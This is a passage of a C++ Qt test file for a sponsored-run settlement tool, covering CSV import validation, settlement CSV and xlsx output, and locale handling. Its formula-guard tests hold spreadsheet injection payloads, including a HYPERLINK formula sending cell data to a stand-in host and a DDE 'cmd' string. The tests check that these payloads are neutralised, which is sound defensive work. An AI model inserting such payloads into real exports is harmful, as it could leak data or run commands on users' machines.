        QTest::newRow("quoted blanks count") << ("Nr;Name\n1;a\n2;\"" + hundred + " \"\n") << tooLong.arg(u"Name"_s);
        QTest::newRow("first name of 101 characters")
            << ("Nr;Vorname;Name\n1;a;b\n2;" + hundred + "y;b\n") << tooLong.arg(u"Vorname"_s);
        // The message names the column by its standard spelling, "Klasse", not as the header
        // writes it.
        QTest::newRow("class of 101 characters, header in capitals")
            << ("NR;KLASSE\n1;a\n2;" + hundred + "y\n") << tooLong.arg(u"Klasse"_s);
        // The limit applies to the columns that are read; 300 characters in another one do no
        // harm.
        QTest::newRow("long text in a column not read")
            << ("Nr;Bemerkung\n1;" + hundred.repeated(3) + "\n") << u"1|||@2"_s;
        // Within a record the number is checked before the length of the texts.
        QTest::newRow("a wrong number wins over a long name")
            << ("Nr;Name\n1;a\nx;" + hundred + "y\n")
            << u"Zeile 3: ''x'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
        QTest::newRow("earlier line wins over a later quote error")
            << utf8("Nr;Name\nx;a\n2;\"b\n") << u"Zeile 2: ''x'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
    }
    void participantList()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, expected);
        const QString path = u"liste.csv"_s;
        QString got;
        try {
            got = summary(ReadParticipantList(bytes, path));
        } catch (const platform::AppError &e) {
            // Checks more than the text: errors from the reader must carry a position, and its
            // path must be the one handed in. The path is just a name here, as the bytes are
            // passed directly and no file is opened.
            QVERIFY(e.position());
            QCOMPARE(e.position()->path, path);
            got = describe(e);
        }
        QCOMPARE(got, expected);
    }

    // Uses the same layout as participantList_data: a summary for good input, a described error
    // for bad. The rows on order matter as much as those on content, because a record with several
    // faults must report a fixed one first.
    void sponsorList_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("expected");
        QTest::newRow("all columns") << utf8("Nr;Sponsor;Betrag je Runde;Festbetrag;H\xC3\xB6"
                                             "chstbetrag;Anschrift\n"
                                             "1;Korn;0,50;2;10 \xE2\x82\xAC;\"Weg 1\r\n12345 Ort\"\n")
                                     << u"1|Korn|0,50|2,00|10,00|Weg 1\\n12345 Ort@2"_s;
        // "Firma" is matched without regard to case or to blanks around it, and a field holding
        // just a blank counts as empty. Other texts are refused in the next row, so a misspelling
        // cannot pass as a private sponsor.
        QTest::newRow("companies marked in column Art")
            << utf8("Nr;Sponsor;Art;Festbetrag\n1;Autohaus;Firma;50\n2;Oma; ;5\n3;Bank;FIRMA ;5\n")
            << u"1|Autohaus|0,00|50,00|-|@2 Firma / 2|Oma|0,00|5,00|-|@3 / 3|Bank|0,00|5,00|-|@4 Firma"_s;
        QTest::newRow("other kind in column Art")
            << utf8("Nr;Sponsor;Art\n1;Autohaus;Sponsoring\n")
            << u"Zeile 2: In Spalte \"Art\" steht \"Sponsoring\"; erlaubt ist nur \"Firma\" (oder nichts)."_s;
        // The columns are found by name, so their order is free. Missing amounts are 0,00 and a
        // missing cap is no cap at all.
        QTest::newRow("only the required columns") << utf8("Sponsor;Nr\nOpa;3\n") << u"3|Opa|0,00|0,00|-|@2"_s;
        QTest::newRow("cap of zero is a cap") << utf8("Nr;Sponsor;Höchstbetrag\n3;a;0\n") << u"3|a|0,00|0,00|0,00|@2"_s;
        QTest::newRow("upper case umlaut header") << utf8("NR;SPONSOR;H\xC3\x96"
                                                          "CHSTBETRAG\n3;a;5\n")
                                                  << u"3|a|0,00|0,00|5,00|@2"_s;
        // Equal sponsors are not merged while reading: each record stays a pledge of its own, in
        // file order.
        QTest::newRow("one sponsor, many runners, one runner many sponsors")
            << utf8("Nr;Sponsor;Betrag je Runde\n1;a;1\n2;a;1\n1;b;2\n")
            << u"1|a|1,00|0,00|-|@2 / 2|a|1,00|0,00|-|@3 / 1|b|2,00|0,00|-|@4"_s;
        QTest::newRow("amounts in currency formats")
            << utf8("Nr;Sponsor;Betrag je Runde;Festbetrag;H\xC3\xB6"
                    "chstbetrag\n1;a;1,50 \xE2\x82\xAC;1.000,00 \xE2\x82\xAC;\xE2\x82\xAC 2.500\n")
            << u"1|a|1,50|1000,00|2500,00|@2"_s;

        const QByteArray hundred(100, 'x');
        const QString hundredText(100, u'x');
        // The largest address allowed, six lines of 100 characters each. The CR LF between them
        // must not count towards the length of a line.
        const QByteArray sixLines = (hundred + "\r\n").repeated(5) + hundred;
        const QString sixLinesText = (hundredText + u"\\n"_s).repeated(5) + hundredText;
        QTest::newRow("sponsor of 100 characters")
            << ("Nr;Sponsor\n1;" + hundred + "\n") << u"1|%1|0,00|0,00|-|@2"_s.arg(hundredText);
        QTest::newRow("address of six lines of 100 characters")
            << ("Nr;Sponsor;Anschrift\n1;a;\"" + sixLines + "\"\n") << u"1|a|0,00|0,00|-|%1@2"_s.arg(sixLinesText);
        // A break at the very end does not open a seventh line, yet it stays in the text, as the
        // \n in the expected summary shows.
        QTest::newRow("address of six lines and a final break")
            << ("Nr;Sponsor;Anschrift\n1;a;\"" + sixLines + "\n\"\n") << u"1|a|0,00|0,00|-|%1\\n@2"_s.arg(sixLinesText);
        QTest::newRow("address lines outside the plane")
            << ("Nr;Sponsor;Anschrift\n1;a;\"" + QByteArray("\xF0\x9F\x8F\xA0").repeated(100) + "\nb\"\n")
            << u"1|a|0,00|0,00|-|%1\\nb@2"_s.arg(u"\U0001F3E0"_s.repeated(100));

        QTest::newRow("sponsor of 101 characters")
            << ("Nr;Sponsor\n1;" + hundred + "y\n")
            << u"Zeile 2: Der Text in Spalte \"Sponsor\" ist zu lang (höchstens 100 Zeichen)."_s;
        QTest::newRow("address of seven lines")
            << utf8("Nr;Sponsor;Anschrift\n1;a;\"1\n2\n3\n4\n5\n6\n7\"\n")
            << u"Zeile 2: Die Anschrift in Spalte \"Anschrift\" hat zu viele Zeilen (höchstens 6)."_s;
        // Six breaks make seven lines. Empty lines between others count, unlike the one after a
        // final break.
        QTest::newRow("empty lines count")
            << utf8("Nr;Sponsor;Anschrift\n1;a;\"1\n\n\n\n\n\n7\"\n")
            << u"Zeile 2: Die Anschrift in Spalte \"Anschrift\" hat zu viele Zeilen (höchstens 6)."_s;
        QTest::newRow("address line of 101 characters")
            << ("Nr;Sponsor;Anschrift\n1;a;\"Weg 1\n" + hundred + "y\"\n")
            << u"Zeile 2: Der Text in Spalte \"Anschrift\" ist zu lang (höchstens 100 Zeichen je Zeile)."_s;
        // Too long for a single line, although 1000 characters would be allowed if spread over six
        // lines of up to 100 characters... the limit applies to each line on its own.
        QTest::newRow("long address line without line breaks")
            << ("Nr;Sponsor;Anschrift\n1;a;" + hundred.repeated(10) + "\n")
            << u"Zeile 2: Der Text in Spalte \"Anschrift\" ist zu lang (höchstens 100 Zeichen je Zeile)."_s;
        QTest::newRow("sponsor list in utf-16 without mark")
            << utf16le(u"Nr;Sponsor\r\n1;a\r\n"_s).mid(2)
            << u"Zeile 1: Die Datei ist UTF-16 ohne Byte-Reihenfolge-Markierung; bitte als UTF-8 oder mit "
               u"Markierung speichern."_s;
        QTest::newRow("missing Sponsor column")
            << utf8("\nNr;Betrag je Runde\n1;2\n") << u"Zeile 2: Die Spalte ''Sponsor'' fehlt."_s;
        QTest::newRow("Nr checked before Sponsor column")
            << utf8("Sponsor;Betrag\n") << u"Zeile 1: Die Spalte ''Nr'' fehlt."_s;
        QTest::newRow("empty sponsor") << utf8("Nr;Sponsor\n1;\n") << u"Zeile 2: Der Sponsor fehlt."_s;
        // The quotes keep the two blanks in the field, but a sponsor made of blanks is treated as
        // missing all the same.
        QTest::newRow("sponsor of quoted blanks") << utf8("Nr;Sponsor\n1;\"  \"\n") << u"Zeile 2: Der Sponsor fehlt."_s;
        QTest::newRow("three decimals")
            << utf8("Nr;Sponsor;Betrag je Runde\n1;a;1\n\n1;b;12,345\n")
            << u"Zeile 4: ''12,345'' in Spalte \"Betrag je Runde\" ist kein gültiger Betrag: nach dem Komma "
               u"stehen höchstens zwei Ziffern."_s;
        QTest::newRow("bad fixed amount")
            << utf8("Nr;Sponsor;Festbetrag\n1;a;5 eur\n")
            << u"Zeile 2: ''5 eur'' in Spalte \"Festbetrag\" ist kein gültiger Betrag: erwartet wird eine Zahl "
               u"wie 12,50, 1.000 oder 1.000,00 €."_s;
        QTest::newRow("bad cap")
            << utf8("Nr;Sponsor;Höchstbetrag\n1;a;-3\n")
            << u"Zeile 2: ''-3'' in Spalte \"Höchstbetrag\" ist kein gültiger Betrag: Beträge stehen ohne "
               u"Vorzeichen."_s;
        QTest::newRow("cap over the limit")
            << utf8("Nr;Sponsor;Höchstbetrag\n1;a;2000000\n")
            << u"Zeile 2: ''2000000'' in Spalte \"Höchstbetrag\" ist kein gültiger Betrag: ein Betrag ist "
               u"höchstens 1.000.000,00 €."_s;
        // Number, sponsor and amount are all wrong in this record, and the number is reported. The
        // next row repairs the number, which brings up the sponsor.
        QTest::newRow("Nr before Sponsor in a row")
            << utf8("Nr;Sponsor;Betrag je Runde\n0;;x\n")
            << u"Zeile 2: ''0'' ist keine gültige Teilnehmernummer (1 bis 3000)."_s;
        QTest::newRow("Sponsor before amounts")
            << utf8("Nr;Sponsor;Betrag je Runde\n1;;x\n") << u"Zeile 2: Der Sponsor fehlt."_s;
        // All three amounts are wrong. The check goes per lap, fixed, cap, whatever order the file
        // has: "a" is reported although it is in the third column. The row "fixed before cap"
        // tests the other half of this order.
        QTest::newRow("amounts in column order")
            << utf8("Höchstbetrag;Festbetrag;Betrag je Runde;Nr;Sponsor\nc;b;a;1;s\n")
            << u"Zeile 2: ''a'' in Spalte \"Betrag je Runde\" ist kein gültiger Betrag: erwartet wird eine Zahl "
               u"wie 12,50, 1.000 oder 1.000,00 €."_s;
        // Addresses over two lines each: the fourth pledge starts in line 8, the spreadsheet's row 5.
        QTest::newRow("spreadsheet row beside the line")
            << utf8("Nr;Sponsor;Festbetrag;Anschrift\n"
                    "1;a;5;\"Weg 1\n1 Ort\"\n2;b;5;\"Weg 2\n2 Ort\"\n3;c;5;\"Weg 3\n3 Ort\"\n4;d;1.00,00;\n")
            << u"Zeile 8 (Zeile 5 der Tabelle): ''1.00,00'' in Spalte \"Festbetrag\" ist kein gültiger Betrag: ein "
               u"Punkt trennt nur Tausender, in Gruppen zu drei Ziffern wie in 1.000,00."_s;
        QTest::newRow("fixed before cap")
            << utf8("Höchstbetrag;Festbetrag;Nr;Sponsor\nc;b;1;s\n")
            << u"Zeile 2: ''b'' in Spalte \"Festbetrag\" ist kein gültiger Betrag: erwartet wird eine Zahl "
               u"wie 12,50, 1.000 oder 1.000,00 €."_s;
    }
    void sponsorList()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, expected);
        QCOMPARE(readOrError([&] { return summary(ReadSponsorList(bytes, u"s.csv"_s)); }), expected);
    }

    // Files as spreadsheet programs write them: UTF-8 with a mark and ';', Windows-1252 with ';'
    // and the euro sign as one byte, UTF-16 with TAB and a quoted address over two lines.
    void spreadsheetExports()
    {
        QCOMPARE(summary(LoadParticipantList(dataPath(u"exports/teilnehmer-utf8.csv"_s))),
                 u"1|Müller|Jürgen|5a@2 / 2|Schmidt; Dr.|Ömer|5b@3 / 3|O'Neil|Zoë|@5"_s);
        QCOMPARE(summary(LoadSponsorList(dataPath(u"exports/sponsoren-ansi.csv"_s))),
                 u"1|Bäckerei Groß|0,50|0,00|25,00|@2 / 2|Sparkasse|0,00|50,00|-|@3 / "
                 "3|Möbel \"Krämer\"|1,20|5,00|-|@5"_s);
        QCOMPARE(summary(LoadSponsorList(dataPath(u"exports/sponsoren-unicode.txt"_s))),
                 u"1|Familie Łukasz|1,00|0,00|-|Gartenweg 3\\n04109 Leipzig@2 / "
                 "2|Verein \"Laufen\"|0,75|10,00|30,00|@4"_s);
        // Amounts in a currency format with thousands points, as a German spreadsheet exports them.
        QCOMPARE(
            summary(LoadSponsorList(dataPath(u"exports/sponsoren-waehrung.csv"_s))),
            u"1|Autohaus Blitz|1,50|1000,00|-|Ringstraße 4\\n12345 Musterstadt@2 / 2|Oma Berg|0,50|0,00|25,00|@4 / "
            "3|Förderverein|0,00|2500,00|-|Schulweg 1\\n12345 Musterstadt@5"_s);
    }

    // A file that cannot be opened must raise its own error type and must not come back as an
    // empty list, which is a valid result for a file with just a header.
    void missingFile()
    {
        QVERIFY_THROWS_EXCEPTION(platform::FileOpenError, LoadParticipantList(dataPath(u"no-such-list.csv"_s)));
        QVERIFY_THROWS_EXCEPTION(platform::FileOpenError, LoadSponsorList(dataPath(u"no-such-list.csv"_s)));
    }

    void loadedText_data()
    {
        QTest::addColumn<int>("participants"); // -1: no list loaded
        QTest::addColumn<int>("pledges");
        QTest::addColumn<QString>("text");
        QTest::newRow("both") << 412 << 980 << u"412 Teilnehmer, 980 Zusagen"_s;
        // The noun for pledges has a singular for exactly one, while "Teilnehmer" is the same in
        // both; zero takes the plural.
        QTest::newRow("one pledge") << 1 << 1 << u"1 Teilnehmer, 1 Zusage"_s;
        QTest::newRow("empty lists") << 0 << 0 << u"0 Teilnehmer, 0 Zusagen"_s;
        QTest::newRow("no sponsor list") << 3 << -1 << u"3 Teilnehmer, keine Sponsorenliste"_s;
        QTest::newRow("no participant list") << -1 << 2 << u"keine Teilnehmerliste, 2 Zusagen"_s;
        QTest::newRow("nothing") << -1 << -1 << u"Keine Listen geladen"_s;
    }
    void loadedText()
    {
        QFETCH(int, participants);
        QFETCH(int, pledges);
        QFETCH(QString, text);
        // An optional without a value means that no list is loaded. That is not the same as a
        // loaded list of length zero, which is reported as "0 Teilnehmer".
        std::optional<ParticipantList> p;
        std::optional<SponsorList> s;
        if (participants >= 0)
            p = ParticipantList{{}, std::vector<Participant>(std::size_t(participants))};
        if (pledges >= 0)
            s = SponsorList{{}, std::vector<Pledge>(std::size_t(pledges))};
        QCOMPARE(LoadedListsText(p, s), text);
    }

    // The hand-made event: caps reached and not, fixed amounts, a runner without laps, pledges
    // for numbers outside the Teilnehmerliste, ties between classes.
    void settlementFiles()
    {
        const ParticipantList participants = LoadParticipantList(dataPath(u"teilnehmerliste.csv"_s));
        const SponsorList sponsors = LoadSponsorList(dataPath(u"sponsorenliste.csv"_s));
        // Names the collation explicitly, so the order of the output rows can be compared with
        // fixed files.
        const platform::Collator root("root");
        const Settlement settlement = Settle(participants, sponsors, fixtureCounts(), root);

        QTemporaryDir folder;
        QVERIFY(folder.isValid());
        auto staged = StageSettlementCsv(settlement, folder.path());
        // Staging prepares the files, and commit puts them in place under their final names, so
        // the comparison has to come after this loop.
        for (auto &file : staged)
            file->commit();
        for (const QString &name : {u"teilnehmer.csv"_s, u"sponsoren.csv"_s, u"klassen.csv"_s})
            QCOMPARE(testsupport::readAll(folder.filePath(name)),
                     testsupport::readAll(dataPath(u"expected-"_s + name)));
        // 6700 cents are the 67 euros that the workbook's total cell shows in workbook_data, so
        // both outputs are checked against the same sum.
        QCOMPARE(settlement.total().amount, Cents(6700));
        QCOMPARE(settlement.uncountedLaps, qint64(5));
    }

    // Even without data there are three files, each with a UTF-8 mark and its header.
    void emptySettlement()
    {
        const Settlement settlement = Settle({}, {}, LapCounts{});
        const std::vector<NamedBytes> files = EncodeSettlementCsv(settlement);
        QCOMPARE(files.size(), std::size_t(3));
        QCOMPARE(files[0].bytes,
                 "\xEF\xBB\xBFNr;Name;Vorname;Klasse;Runden gez\xC3\xA4hlt;Runden nicht gez\xC3\xA4hlt;Betrag\r\n"_ba);
        QCOMPARE(files[1].bytes,
                 "\xEF\xBB\xBFSponsor;Anschrift;Nr;Name;Vorname;Runden;Betrag je Runde;Festbetrag;H\xC3\xB6"
                 "chstbetrag;Betrag\r\n"_ba);
        // The class table keeps its total line when it has no classes. The average per participant
        // is 0,00 there, although dividing by zero participants has no value.
        QCOMPARE(files[2].bytes,
                 "\xEF\xBB\xBFKlasse;Teilnehmer;Runden;Runden je Teilnehmer;Betrag\r\nGesamt;0;0;0,00;0,00\r\n"_ba);
    }

    void staleFolderIsCreateError()
    {
        QTemporaryDir folder;
        QVERIFY(folder.isValid());
        const Settlement settlement = Settle({}, {}, LapCounts{});
        // The subfolder is never created, so staging itself must fail. The empty snapshot
        // afterwards shows that the attempt made neither the folder nor stray files beside it.
        QVERIFY_THROWS_EXCEPTION(platform::FileCreateError,
                                 StageSettlementCsv(settlement, folder.filePath(u"missing"_s)));
        QCOMPARE(testsupport::snapshot(folder.path()), QStringList());
    }

    void sumOutOfRange()
    {
        SponsorList sponsors;
        Pledge big;
        big.number = 1;
        big.sponsor = u"a"_s;
        big.perLap = MaxListAmount;
        sponsors.pledges.assign(100000, big);
        LapCounts counts;
        // The products are meant to fit and their sum to overflow. If MaxListAmount is the
        // 100,000,000 cents that amount_data accepts at most, one pledge comes to about 2.1e17
        // cents, within 64 bits, but 100,000 of them come to about 2.1e22. Settle has to throw
        // instead of wrapping around.
        counts.recorded[1] = counts.counted[1] = std::numeric_limits<qint32>::max();
        QVERIFY_THROWS_EXCEPTION(platform::ConversionError, Settle({}, sponsors, counts));
    }

    // Values are written as sheetCells gives them, "n:" for numbers and "s:" for texts. An empty
    // value expects that the cell does not exist, since a blank cell with a format would read
    // "empty". Amounts are in euros and not in cents: 50 cents are "n:0.5".
    void workbook_data()
    {
        QTest::addColumn<int>("sheet");
        QTest::addColumn<QString>("cell");
        QTest::addColumn<QString>("value"); // without the style
        QTest::newRow("participant header") << 1 << u"E1"_s << u"s:Runden gezählt"_s;
        QTest::newRow("participant number") << 1 << u"A2"_s << u"n:1"_s;
        QTest::newRow("participant name") << 1 << u"B6"_s << u"s:Weiß"_s;
        QTest::newRow("participant uncounted") << 1 << u"F4"_s << u"n:2"_s;
        QTest::newRow("participant amount") << 1 << u"G2"_s << u"n:22"_s;
        QTest::newRow("participant without name has no cell") << 1 << u"B7"_s << QString();
        QTest::newRow("pledge sponsor with quotes") << 2 << u"A9"_s << u"s:Firma \"Schnell\""_s;
        QTest::newRow("pledge address after the sponsor") << 2 << u"B2"_s << u"s:Hauptstr. 1\n12345 Musterstadt"_s;
        QTest::newRow("pledge without address has no cell") << 2 << u"B3"_s << QString();
        QTest::newRow("pledge number after the address") << 2 << u"C3"_s << u"n:1"_s;
        QTest::newRow("pledge per lap") << 2 << u"G2"_s << u"n:0.5"_s;
        QTest::newRow("pledge cap") << 2 << u"I4"_s << u"n:10"_s;
        QTest::newRow("pledge without cap is empty") << 2 << u"I2"_s << QString();
        QTest::newRow("pledge amount") << 2 << u"J9"_s << u"n:2"_s;
        QTest::newRow("class order") << 3 << u"A2"_s << u"s:eltern"_s;
        // The average is stored rounded to two decimals, as 14/3 gives 4.67 in hundredths_data,
        // not as the full quotient with a number format over it.
        QTest::newRow("class per participant") << 3 << u"D6"_s << u"n:4.67"_s;
        QTest::newRow("total label") << 3 << u"A8"_s << u"s:Gesamt"_s;
        QTest::newRow("total amount") << 3 << u"E8"_s << u"n:67"_s;
    }
    void workbook()
    {
        QFETCH(int, sheet);
        QFETCH(QString, cell);
        QFETCH(QString, value);
        const QString archive = workbookPath();
        QVERIFY(!archive.isEmpty());
        const QStringList strings = sharedStrings(unzipMember(archive, u"xl/sharedStrings.xml"_s));
        // Sheets count from 1 in the archive: 1 participants, 2 sponsors, 3 classes.
        const Cells cells = sheetCells(unzipMember(archive, u"xl/worksheets/sheet%1.xml"_s.arg(sheet)), strings);
        // Cuts off the style behind "#". This works because the texts compared here contain no "#"
        // themselves.
        QCOMPARE(cells.value(cell).section(u'#', 0, 0), value);
    }

    // Sheet names, the frozen bold header, and the number formats behind the styles.
    void workbookLayout()
    {
        const QString archive = workbookPath();
        QVERIFY(!archive.isEmpty());
        const QByteArray book = unzipMember(archive, u"xl/workbook.xml"_s);
        // The order of the names in workbook.xml is the order of the sheets' tabs.
        QVERIFY(book.indexOf("name=\"Teilnehmer\"") < book.indexOf("name=\"Sponsoren\""));
        QVERIFY(book.indexOf("name=\"Sponsoren\"") < book.indexOf("name=\"Klassen\""));
        const QByteArray styles = unzipMember(archive, u"xl/styles.xml"_s);
        QVERIFY(styles.contains("<b/>"));
        QVERIFY(styles.contains("\xE2\x82\xAC"));
        const QStringList strings = sharedStrings(unzipMember(archive, u"xl/sharedStrings.xml"_s));
        for (int sheet = 1; sheet <= 3; ++sheet) {
            const QByteArray xml = unzipMember(archive, u"xl/worksheets/sheet%1.xml"_s.arg(sheet));
            const Cells cells = sheetCells(xml, strings);
            QCOMPARE(cells.value(u"pane"_s), u"1/frozen"_s);
            QVERIFY(xml.contains("<cols>"));
            // The part behind "#" is the style index. The numbers themselves mean nothing to the
            // test; what counts is that the header has a style and that the first body row has
            // another.
            const QString header = cells.value(u"A1"_s).section(u'#', 1);
            const QString body = cells.value(u"A2"_s).section(u'#', 1);
            QVERIFY2(!header.isEmpty() && header != body, qPrintable(header));
        }
        // An amount cell and a count cell carry different styles: the euro format and none.
        const Cells participants = sheetCells(unzipMember(archive, u"xl/worksheets/sheet1.xml"_s), strings);
        QVERIFY(participants.value(u"G2"_s).section(u'#', 1) != participants.value(u"E2"_s).section(u'#', 1));
        // The address's lines show: its cell wraps, unlike the sponsor's beside it.
        const Cells pledges = sheetCells(unzipMember(archive, u"xl/worksheets/sheet2.xml"_s), strings);
        QVERIFY(styles.contains("wrapText=\"1\""));
        QVERIFY(pledges.value(u"B2"_s).section(u'#', 1) != pledges.value(u"A2"_s).section(u'#', 1));
    }

    // Numbers in the workbook never follow the locale: under a German one the library's printf
    // would write "0,5" and widths like "8,7109375", which spreadsheet programs refuse.
    void workbookNumbersIgnoreLocale()
    {
        QTemporaryDir folder;
        QVERIFY(folder.isValid());
        const QString archive = folder.filePath(u"de.xlsx"_s);
        const ParticipantList participants = LoadParticipantList(dataPath(u"teilnehmerliste.csv"_s));
        const SponsorList sponsors = LoadSponsorList(dataPath(u"sponsorenliste.csv"_s));
        const Settlement settlement = Settle(participants, sponsors, fixtureCounts(), platform::Collator("root"));
        // setlocale changes the whole process, so it happens in a child and the tests that follow
        // keep their locale. The workbook lands in the parent's folder, where it is read after the
        // child has ended.
        const QString result = testsupport::inChild([&]() -> QString {
            if (!std::setlocale(LC_ALL, "de_DE.UTF-8"))
                return u"no locale"_s;
            StageSettlementWorkbook(settlement, archive)->commit();
            return u"written"_s;
        });
        // The child can just report back by its text; the skip has to be issued here, in the
        // process that runs the tests.
        if (result == u"no locale")
            QSKIP("the locale de_DE.UTF-8 is not generated (scripts/install-deps.sh generates it)");
        QCOMPARE(result, u"written"_s);
        // Looks for a digit, a comma and a digit right at the start of a cell value or an
        // attribute, which finds both <v>0,5 and width="8,71". Commas in ordinary text do not
        // match.
        static const QRegularExpression decimalComma(u"(?:<v>|=\")-?[0-9]+,[0-9]"_s);
        for (int sheet = 1; sheet <= 3; ++sheet) {
            const QString xml = QString::fromUtf8(unzipMember(archive, u"xl/worksheets/sheet%1.xml"_s.arg(sheet)));
            // Makes sure that the sheet was really unpacked, as an empty text would hold no
            // decimal comma either.
            QVERIFY(xml.contains(u"<sheetData>"_s));
            const QRegularExpressionMatch match = decimalComma.match(xml);
            QVERIFY2(!match.hasMatch(), qPrintable(match.captured()));
        }
        QVERIFY(unzipMember(archive, u"xl/worksheets/sheet2.xml"_s).contains("<v>0.5</v>"));
    }

    // Text a spreadsheet would run as a formula gets a leading apostrophe in the text columns of
    // every table; number and amount columns stay as they are. The hostile text stands in every
    // text field of the lists at once.
    void formulaTextGuarded_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("field"); // as the CSV file holds it
        // The apostrophe is put in front first and the CSV quoting applied after it, so it ends up
        // inside the outer quotes.
        QTest::newRow("equals") << u"=HYPERLINK(\"http://x.example/?\"&A1;\"Klick\")"_s
                                << u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Klick\"\")\""_s;
        QTest::newRow("plus") << u"+cmd|' /C calc'!A0"_s << u"'+cmd|' /C calc'!A0"_s;
        QTest::newRow("minus") << u"-2+3"_s << u"'-2+3"_s;
        QTest::newRow("at") << u"@SUM(1+1)"_s << u"'@SUM(1+1)"_s;
        QTest::newRow("tab") << u"\t=1+1"_s << u"'\t=1+1"_s;
        // The carriage return needs both the apostrophe and the quotes. The tab in the row before
        // gets the apostrophe alone, since it does not break a record in a file separated by
        // semicolons.
        QTest::newRow("carriage return") << u"\r=1+1"_s << u"\"'\r=1+1\""_s;
        QTest::newRow("formula after a blank stays") << u" =1+1"_s << u" =1+1"_s;
        QTest::newRow("formula sign inside stays") << u"Berg-Schmidt"_s << u"Berg-Schmidt"_s;
        QTest::newRow("apostrophe first stays") << u"'s Bäckerlädle"_s << u"'s Bäckerlädle"_s;
        // A leading line feed gets no apostrophe, but the field is quoted because of the break.
        QTest::newRow("line feed first stays") << u"\n=1"_s << u"\"\n=1\""_s;
    }
    void formulaTextGuarded()
    {
        QFETCH(QString, text);
        QFETCH(QString, field);
        ParticipantList participants;
        // The same text serves as name, first name and class, so one participant covers the text
        // columns of the first and the third table.
        participants.participants.push_back({1, text, text, text, 2});
        SponsorList sponsors;
        Pledge pledge;
        pledge.number = 1;
        pledge.sponsor = text;
        pledge.address = text;
        pledge.perLap = 150;
        pledge.line = 2;
        sponsors.pledges.push_back(pledge);
        LapCounts counts;
        counts.recorded[1] = counts.counted[1] = 2;
        const Settlement settlement = Settle(participants, sponsors, counts, platform::Collator("root"));
        const std::vector<NamedBytes> files = EncodeSettlementCsv(settlement);
        const auto row = [](const QString &fields) { return (fields + u"\r\n"_s).toUtf8(); };
        // Skips the header by going past the first CR LF and compares all that is left, so an
        // extra row would fail too. The amount is 2 laps at 150 cents, 3,00.
        QCOMPARE(files[0].bytes.mid(files[0].bytes.indexOf("\r\n") + 2), row(u"1;%1;%1;%1;2;0;3,00"_s.arg(field)));
        // The empty field between 0,00 and 3,00 is the missing cap.
        QCOMPARE(files[1].bytes.mid(files[1].bytes.indexOf("\r\n") + 2),
                 row(u"%1;%1;1;%1;%1;2;1,50;0,00;;3,00"_s.arg(field)));
        const QByteArray classes = files[2].bytes.mid(files[2].bytes.indexOf("\r\n") + 2);
        // Compares the start alone, because the total line follows the class. Its fields are one
        // participant, two laps, an average of 2,00 and 3,00 in money.
        QVERIFY2(classes.startsWith(row(u"%1;1;2;2,00;3,00"_s.arg(field))), classes.constData());
    }

    // The workbook keeps such text as it is, in a text cell: never a formula.
    void workbookTextIsNeverFormula()
    {
        const QStringList hostile{u"=HYPERLINK(\"http://x.example/\";\"Klick\")"_s, u"+cmd|' /C calc'!A0"_s,
                                  u"@SUM(1+1)"_s, u"-1+2"_s, u"=1+1"_s};
        ParticipantList participants;
        participants.participants.push_back({1, hostile[0], hostile[1], hostile[2], 2});
        SponsorList sponsors;
        Pledge pledge;
        pledge.number = 1;
        pledge.sponsor = hostile[3];
        pledge.address = hostile[4];
        sponsors.pledges.push_back(pledge);
        const Settlement settlement = Settle(participants, sponsors, LapCounts{}, platform::Collator("root"));
        QTemporaryDir folder;
        QVERIFY(folder.isValid());
        const QString archive = folder.filePath(u"hostile.xlsx"_s);
        StageSettlementWorkbook(settlement, archive)->commit();
        const QStringList strings = sharedStrings(unzipMember(archive, u"xl/sharedStrings.xml"_s));
        const QByteArray first = unzipMember(archive, u"xl/worksheets/sheet1.xml"_s);
        const QByteArray second = unzipMember(archive, u"xl/worksheets/sheet2.xml"_s);
        const QByteArray third = unzipMember(archive, u"xl/worksheets/sheet3.xml"_s);
        // Must come before the search for formulas: a sheet that could not be unpacked is empty
        // and would pass it.
        QVERIFY(!first.isEmpty() && !second.isEmpty() && !third.isEmpty());
        // A formula element is written as <f> or, with attributes, as "<f ". Searching for "<f"
        // alone could also hit other elements that begin with that letter.
        for (const QByteArray &xml : {first, second, third})
            QVERIFY2(!xml.contains("<f>") && !xml.contains("<f "), xml.constData());
        const Cells p = sheetCells(first, strings);
        const Cells s = sheetCells(second, strings);
        const Cells c = sheetCells(third, strings);
        // The prefix "s:" matters as much as the text: it shows that the cell refers to a shared
        // string. No apostrophe is added here, unlike in the CSV files.
        QCOMPARE(p.value(u"B2"_s).section(u'#', 0, 0), u"s:"_s + hostile[0]);
        QCOMPARE(p.value(u"C2"_s).section(u'#', 0, 0), u"s:"_s + hostile[1]);
        QCOMPARE(p.value(u"D2"_s).section(u'#', 0, 0), u"s:"_s + hostile[2]);
        QCOMPARE(s.value(u"A2"_s).section(u'#', 0, 0), u"s:"_s + hostile[3]);
        QCOMPARE(s.value(u"B2"_s).section(u'#', 0, 0), u"s:"_s + hostile[4]);
        // The sponsors' sheet repeats the runner's name behind sponsor, address and number, so the
        // participant's text turns up in column D as well.
        QCOMPARE(s.value(u"D2"_s).section(u'#', 0, 0), u"s:"_s + hostile[0]);
        QCOMPARE(c.value(u"A2"_s).section(u'#', 0, 0), u"s:"_s + hostile[2]);
    }

    // A workbook that cannot be made gives our German message naming the file, and nothing else
    // reaches standard error: libxlsxwriter prints "[ERROR] ..." lines of its own when writing
    // its files fails. Each case runs in a child, which keeps the limits and the redirection.
    void workbookFailures_data()
    {
        QTest::addColumn<QString>("fault");
        QTest::addColumn<QString>("message"); // a regular expression for the whole message
        // In the patterns, [^"]* stands for the random part of the temporary path, and the final
        // .+ for the system's own reason, whose wording is left open.
        QTest::newRow("target folder missing")
            << u"folder"_s << u"Datei \"/[^\"]*/fehlt/abrechnung\\.xlsx\" kann nicht erstellt werden\\. .+"_s;
        QTest::newRow("temporary folder missing")
            << u"tmpdir"_s
            << u"Die Arbeitsmappe \"/[^\"]*/abrechnung\\.xlsx\" kann nicht erstellt werden\\. Im Ordner für "
               u"temporäre Dateien \"/[^\"]*/kein-tmp\" kann kein Ordner angelegt werden: .+"_s;
        QTest::newRow("library's archive cut off by the file size limit")
            << u"fsize"_s
